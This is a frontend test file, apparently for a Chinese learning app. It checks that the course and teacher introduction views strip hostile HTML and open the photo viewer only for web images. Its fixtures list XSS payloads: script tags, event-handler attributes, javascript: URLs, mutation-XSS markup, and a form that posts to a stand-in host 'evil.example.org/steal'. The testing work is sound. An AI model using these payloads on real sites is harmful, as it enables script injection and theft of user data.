// @vitest-environment jsdom
import { afterEach, describe, expect, it, vi } from 'vitest';
import { cleanup, fireEvent, render } from '@testing-library/react';
import { PhotoViewPage } from '@/page/learn/photo_view/PhotoViewPage';
import { CourseTeacherIntro, TeacherIntroduceSubPage } from './content_views';

afterEach(() => {
  cleanup();
  vi.restoreAllMocks();
});

const RUN = 'window.__ran=1';
const EVIL = 'https://evil.example.org';

const HOSTILE: ReadonlyArray<[string, string]> = [
  ['a script', `<p>课程</p><script>${RUN}</script>`],
  ['event handlers', `<p onclick="${RUN}" onmouseover="${RUN}">课程</p><img src="x" onerror="${RUN}" alt="坏图">`],
  ['a javascript: link', `<a href="javascript:${RUN}">详情</a>`],
  ['a scripted image source', `<img src="javascript:${RUN}" alt="脚本图">`],
  ['an svg with a handler', `<svg onload="${RUN}"><image href="${EVIL}/s.png"/></svg>`],
  ['a frame and a style sheet', `<iframe src="${EVIL}/f"></iframe><link rel="stylesheet" href="${EVIL}/x.css"><style>p{background:url(${EVIL}/b.png)}</style>`],
  ['a form that posts away', `<form action="${EVIL}/steal"><input name="a"><button>提交</button></form>`],
  ['an inline style fetch', `<div style="background:url(${EVIL}/bg.png)">背景</div>`],
  ['mutation tricks', `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`],
];

describe.each([
  ['course introduction', CourseTeacherIntro],
  ['teacher introduction', TeacherIntroduceSubPage],
])('%s with hostile HTML', (_, View) => {
  it.each(HOSTILE)('%s runs nothing and can send nothing', (_case, html) => {
    const open = vi.spyOn(PhotoViewPage, 'showImage').mockImplementation(() => {});
    const { container } = render(<View html={html} />);
    for (const el of container.querySelectorAll('*')) {
      fireEvent.click(el);
      fireEvent.mouseOver(el);
      for (const attr of el.getAttributeNames()) expect(attr.startsWith('on'), `${el.tagName} ${attr}`).toBe(false);
    }
    expect((window as unknown as { __ran?: number }).__ran).toBeUndefined();
    expect(container.querySelector('script, iframe, link, style, svg, form, object, embed')).toBeNull();
    expect(container.innerHTML).not.toMatch(/javascript:|evil\.example\.org/i);
    expect(open).not.toHaveBeenCalled();
  });

  it('a tapped web picture opens the viewer; nothing else does', () => {
    const open = vi.spyOn(PhotoViewPage, 'showImage').mockImplementation(() => {});
    const { getByAltText } = render(
      <View html={'<p><img src="https://media.example.com/t.png" alt="照片"><img src="data:image/png;base64,iVBORw0KGgo=" alt="内嵌"></p>'} />,
    );
    fireEvent.click(getByAltText('内嵌'));
    expect(open).not.toHaveBeenCalled();
    fireEvent.click(getByAltText('照片'));
    expect(open).toHaveBeenCalledWith({ kind: 'network', url: 'https://media.example.com/t.png' });
  });
});
